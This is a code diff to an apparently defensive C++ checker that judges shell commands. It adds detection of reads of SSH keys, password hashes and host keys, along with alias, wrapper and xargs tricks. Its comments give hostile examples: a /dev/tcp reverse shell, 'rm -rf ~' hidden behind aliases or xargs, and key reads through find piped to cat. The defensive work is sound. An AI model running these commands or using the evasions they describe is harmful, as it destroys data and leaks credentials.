@@ -2,12 +2,14 @@
 
 #include <arpa/inet.h>
 #include <fnmatch.h>
+#include <pwd.h>
 
 #include <algorithm>
 #include <array>
 #include <cstring>
 #include <filesystem>
 #include <map>
+#include <optional>
 #include <set>
 #include <span>
 
@@ -67,6 +69,20 @@ constexpr std::string_view kHistory = "셸 기록 삭제";
 constexpr std::string_view kDropDatabase = "데이터베이스 삭제";
 constexpr std::string_view kDropTable = "테이블 삭제";
 constexpr std::string_view kTruncateTable = "테이블 비우기";
+
+// The home folder of the account name, when there is one.
+std::optional<std::string> accountHome(const std::string& name) {
+    if (name.empty() || name.find_first_not_of("abcdefghijklmnopqrstuvwxyzABCDEFGHIJKLMNOPQRSTUVWXYZ0123456789_.-") !=
+                            std::string::npos)
+        return std::nullopt;
+    std::vector<char> buffer(16384);
+    struct passwd entry {};
+    struct passwd* found = nullptr;
+    if (::getpwnam_r(name.c_str(), &entry, buffer.data(), buffer.size(), &found) != 0 || !found || !found->pw_dir ||
+        !*found->pw_dir)
+        return std::nullopt;
+    return std::string(found->pw_dir);
+}
 
 bool oneOf(std::string_view word, std::initializer_list<std::string_view> list) {
     return std::find(list.begin(), list.end(), word) != list.end();
@@ -875,9 +891,40 @@ public:
         return false;
     }
 
+    // The home folder full lies in: the user's, root's or another person's below /home.
+    std::optional<std::string> homeAbove(std::string_view full) const {
+        if (within(full, home_)) return home_;
+        if (within(full, "/root")) return std::string("/root");
+        if (full.starts_with("/home/")) {
+            const std::size_t end = std::min(full.find('/', 6), full.size());
+            if (end > 6) return std::string(full.substr(0, end));
+        }
+        return std::nullopt;
+    }
+
+    // Whether full names a credential folder or file of a home, or what lies below one; a glob
+    // (~/.s*/id_rsa) counts when the shell could match it to one.
+    bool credentialPath(std::string_view full) const {
+        const std::optional<std::string> home = homeAbove(full);
+        if (!home) return false;
+        const bool glob = full.find_first_of("*?[") != std::string_view::npos;
+        for (std::string_view dot : credentialPaths()) {
+            const std::string secret = *home + "/" + std::string(dot);
+            if (within(full, secret)) return true;
+            if (!glob) continue;
+            // The glob's first components, as many as the credential path has.
+            const std::size_t depth = static_cast<std::size_t>(std::count(secret.begin(), secret.end(), '/'));
+            std::size_t end = 0;
+            for (std::size_t seen = 0; end != std::string_view::npos && seen < depth; ++seen)
+                end = full.find('/', end + 1);
+            const std::string prefix(full.substr(0, std::min(end, full.size())));
+            if (::fnmatch(prefix.c_str(), secret.c_str(), FNM_PATHNAME | FNM_PERIOD) == 0) return true;
+        }
+        return false;
+    }
+
     bool secretPath(std::string_view full) const {
-        for (std::string_view dot : credentialPaths())
-            if (within(full, home_ + "/" + std::string(dot))) return true;
+        if (credentialPath(full)) return true;
         if (full.starts_with("/proc/") && full.ends_with("/environ")) return true;
         for (std::string_view system : {"/etc/shadow", "/etc/gshadow", "/etc/sudoers", "/etc/ssh"})
             if (within(full, system)) return true;
@@ -885,8 +932,13 @@ public:
     }
 
     // A secret file read whole; a public key and the list of known hosts hold nothing secret.
+    // Beside a home's credentials: the password hashes and the machine's SSH host keys.
     bool secretRead(std::string_view full) const {
-        return within(full, home_) && secretPath(full) && !full.ends_with(".pub") && !full.ends_with("/known_hosts");
+        if (full.ends_with(".pub") || full.ends_with("/known_hosts")) return false;
+        if (credentialPath(full)) return true;
+        for (std::string_view system : {"/etc/shadow", "/etc/gshadow"})
+            if (full == system || full == std::string(system) + "-") return true;
+        return full.starts_with("/etc/ssh/ssh_host_") && full.ends_with("_key");
     }
 
     // Whether a word (or the file after "@" or "=" in it) names a secret file.
@@ -986,6 +1038,7 @@ private:
     std::function<bool(std::string_view)> holdsSecret_;
     // Files a download wrote earlier in the text: running one runs the server's code.
     std::set<std::string> downloaded_;
+    std::map<std::string, std::string> aliases_;  // alias NAME=TEXT of the line so far
     int fedScripts_ = 0;
     Verdict verdict_;
     std::size_t budget_ = kMaxJudgedBytes;
@@ -1027,12 +1080,17 @@ std::size_t unwrap(const std::vector<std::string>& w, Judge& judge, bool& xargs,
         if (oneOf(w[i], {"{", "}", "!", "if", "then", "else", "elif", "do", "while", "until", "fi", "done"}) ||
             isAssignment(w[i])) {
             ++i;
+        } else if (w[i] == "function" && i + 1 < w.size()) {
+            // function NAME [()] { BODY }: the body is judged where it stands.
+            i += 2;
+            if (i < w.size() && w[i] == "()") ++i;
         } else if (oneOf(name, {"sudo", "doas", "run0", "pkexec"})) {
             judge.raise(Level::ask, kPrivileged);
             ++i;
             skipOptions({"-u", "-g", "-h", "-p", "-C", "-D", "-r", "-t", "-U", "-T", "--user", "--group"});
-        } else if (name == "su") {
-            // su runs its -c text as a command of root (or of the user named).
+        } else if (name == "su" || (name == "runuser" && std::none_of(w.begin() + static_cast<std::ptrdiff_t>(i), w.end(),
+                                                                      [](const std::string& a) { return a == "-u" || a == "--user"; }))) {
+            // su (and runuser without -u) runs its -c text as a command of root (or of the user named).
             judge.raise(Level::ask, kPrivileged);
             for (std::size_t j = i + 1; j < w.size(); ++j) {
                 const std::string& a = w[j];
@@ -1050,6 +1108,54 @@ std::size_t unwrap(const std::vector<std::string>& w, Judge& judge, bool& xargs,
                     ++j;
             }
             return w.size();  // an interactive shell
+        } else if (name == "runuser" || name == "chroot") {
+            // runuser -u USER [--] COMMAND, chroot [--userspec=…] ROOT COMMAND: root's own tools.
+            judge.raise(Level::ask, kPrivileged);
+            ++i;
+            skipOptions({"-u", "--user", "-g", "--group", "-G", "--supp-group"});
+            if (name == "chroot" && i < w.size()) ++i;  // the new root
+        } else if (oneOf(name, {"unshare", "nsenter", "setpriv", "fakeroot", "firejail", "systemd-run", "sg"})) {
+            // They run their command (sg: its one command text) in other namespaces or as another user.
+            ++i;
+            if (name == "setpriv") {
+                skipOptions({"--reuid", "--regid", "--groups", "--inh-caps", "--ambient-caps", "--bounding-set",
+                             "--securebits", "--selinux-label", "--apparmor-profile", "--landlock-access"});
+            } else if (name == "unshare") {
+                skipOptions({"-S", "--setuid", "-G", "--setgid", "-R", "--root", "-w", "--wd", "--map-user",
+                             "--map-group", "--propagation", "--map-users", "--map-groups"});
+            } else if (name == "nsenter") {
+                skipOptions({"-t", "--target", "-S", "--setuid", "-G", "--setgid", "-r", "--root", "-w", "--wd"});
+            } else if (name == "systemd-run") {
+                skipOptions({"-p", "--property", "-u", "--unit", "-E", "--setenv", "-M", "--machine", "--uid",
+                             "--gid", "--nice", "--slice", "-H", "--host", "--working-directory", "--description"});
+            } else {
+                skipOptions({});
+            }
+            if (name == "sg") {
+                if (i < w.size()) ++i;  // the group
+                if (i < w.size()) split = joinWords(w, i);
+                return w.size();
+            }
+        } else if (name == "watch") {
+            // watch runs its words again and again through sh -c.
+            ++i;
+            skipOptions({"-n", "--interval", "-q", "--equexit"});
+            if (i < w.size()) split = joinWords(w, i);
+            return w.size();
+        } else if (name == "script") {
+            // script -c TEXT runs the text through a shell; without it, an interactive shell.
+            for (std::size_t j = i + 1; j < w.size(); ++j) {
+                const bool cluster = w[j].size() > 2 && w[j][0] == '-' && w[j][1] != '-' && w[j].back() == 'c';
+                if (w[j] == "-c" || w[j] == "--command" || cluster) {
+                    if (j + 1 < w.size()) split = w[j + 1];
+                    return w.size();
+                }
+                if (w[j].starts_with("--command=")) {
+                    split = w[j].substr(10);
+                    return w.size();
+                }
+            }
+            return w.size();
         } else if (name == "timeout") {
             ++i;
             skipOptions({"-s", "-k", "--signal", "--kill-after"});
@@ -1219,6 +1325,14 @@ Yield Judge::words(std::vector<std::string> w, const Feed& piped, const std::str
         return yield;
     }
     if (at >= w.size()) return yield;
+    // An alias of this line runs its text with the words after it (alias rmx='rm -rf'; rmx ~).
+    if (const auto alias = aliases_.find(w[at]); alias != aliases_.end() && depth < kMaxDepth) {
+        const std::string aliasName = alias->first, aliasText = alias->second;
+        aliases_.erase(alias);  // an alias is not expanded again inside itself, as in bash
+        text(aliasText + " " + joinWords(w, at + 1), here, depth + 1);
+        aliases_[aliasName] = aliasText;
+        return yield;
+    }
     const std::string name = lastPathComponent(w[at]);
     const std::vector<std::string> args(w.begin() + static_cast<std::ptrdiff_t>(at) + 1, w.end());
     Feed inner = feed;
@@ -1287,6 +1401,8 @@ Yield Judge::words(std::vector<std::string> w, const Feed& piped, const std::str
     // bash -i >& /dev/tcp/HOST/PORT 0>&1: whoever listens there types the commands.
     if (remoteSocket && (shellName || interpreterName)) raise(Level::deny, kRemoteShell);
 
+    // echo rm -rf ~ | xargs -I{} sh -c '{}': the words read are part of what runs.
+    if (xargs && (shellName || interpreterName || name == "eval") && feed.echoed) text(*feed.echoed, here, depth + 1);
     if (shellName) {
         shell(args, inner, here, depth);
     } else if (name == "eval") {
@@ -1304,7 +1420,9 @@ Yield Judge::words(std::vector<std::string> w, const Feed& piped, const std::str
         // alias ll='rm -rf ~' makes ll run that text.
         for (const std::string& a : args) {
             const std::size_t eq = a.find('=');
-            if (eq != std::string::npos && eq > 0) this->script(a.substr(eq + 1), here, depth + 1);
+            if (eq == std::string::npos || eq == 0) continue;
+            this->script(a.substr(eq + 1), here, depth + 1);
+            aliases_[a.substr(0, eq)] = a.substr(eq + 1);
         }
     } else if (name == "source" || name == ".") {
         if (feed.nestedDownload) raise(Level::deny, kDownloadedScript);
@@ -1335,6 +1453,7 @@ Yield Judge::words(std::vector<std::string> w, const Feed& piped, const std::str
             hasOption(args, "dDr", "--decode") || std::find(args.begin(), args.end(), "enc") != args.end())
             yield.decoder = true;
         if (feed.secret) yield.secret = true;
+        if (xargs && feed.secret) raise(Level::block, kSecretRead);
         if (oneOf(name, {"base64", "base32", "basenc", "xxd"}))
             for (const std::string& a : operands(args))
                 if (!a.empty() && secretRead(resolvePath(a, here))) raise(Level::block, kSecretRead);
@@ -1499,6 +1618,10 @@ Yield Judge::words(std::vector<std::string> w, const Feed& piped, const std::str
         if (directory) targets.push_back(*directory);
         if (targets.size() >= 2) {
             const std::string full = resolvePath(destination, here);
+            // A key copied out of its folder is read wherever it lands.
+            if (name != "ln" && !credentialPath(full))
+                for (std::size_t k = 0; k + 1 < targets.size(); ++k)
+                    if (secretRead(resolvePath(targets[k], here))) raise(Level::block, kSecretRead);
             if (protectedPath(full)) raise(Level::block, kProtectedWrite);
             // A copy over a file outside the workspace replaces it (cp /dev/null ~/x empties it).
             outsideChange(destination, kTruncateOutside, here);
@@ -1547,6 +1670,8 @@ Yield Judge::words(std::vector<std::string> w, const Feed& piped, const std::str
     } else if (oneOf(name, {"cat", "head", "tail", "less", "more", "grep", "strings", "od", "hexdump", "sort", "uniq",
                             "cut", "awk", "jq", "sed", "nl", "tac", "bat", "batcat", "view", "vim", "nano"})) {
         if (feed.secret) yield.secret = true;
+        // find ~ -name 'id_*' | xargs cat: the names of keys, read.
+        if (xargs && feed.secret) raise(Level::block, kSecretRead);
         // Reading a key or a credential puts it in front of the model, and so on its server.
         for (const std::string& a : operands(args))
             if (!a.empty() && a.find("{}") == std::string::npos && secretRead(resolvePath(a, here)))
@@ -1963,7 +2088,7 @@ void Judge::interpreter(std::string_view code, const std::string& here, int dept
             else
                 raise(Level::block, kOutsideDelete);
         }
-        static const Regex homeWords(R"(\bHOME\b|homedir|expanduser|Dir\.home|getpwuid)");
+        static const Regex homeWords(R"(\bHOME\b|homedir|expanduser|Dir\.home|getpwuid|\bhome\s*\(\s*\)|USERPROFILE)");
         if (regexHits(homeWords, code, stopped))
             raise(Level::block, kOutsideDelete);
         else if (!named)
@@ -2143,6 +2268,11 @@ std::string resolve(std::string_view path, std::string_view base, std::string_vi
             p = (home.empty() ? homeDirectory().string() : std::string(home)) + p.substr(prefix.size());
             break;
         }
+    }
+    // ~NAME is the home of the account NAME, as the shell expands it.
+    if (p.size() > 1 && p[0] == '~') {
+        const std::size_t slash = std::min(p.find('/'), p.size());
+        if (const std::optional<std::string> other = accountHome(p.substr(1, slash - 1))) p = *other + p.substr(slash);
     }
     if (!p.starts_with("/")) p = std::string(base) + "/" + p;
     std::vector<std::string_view> parts;
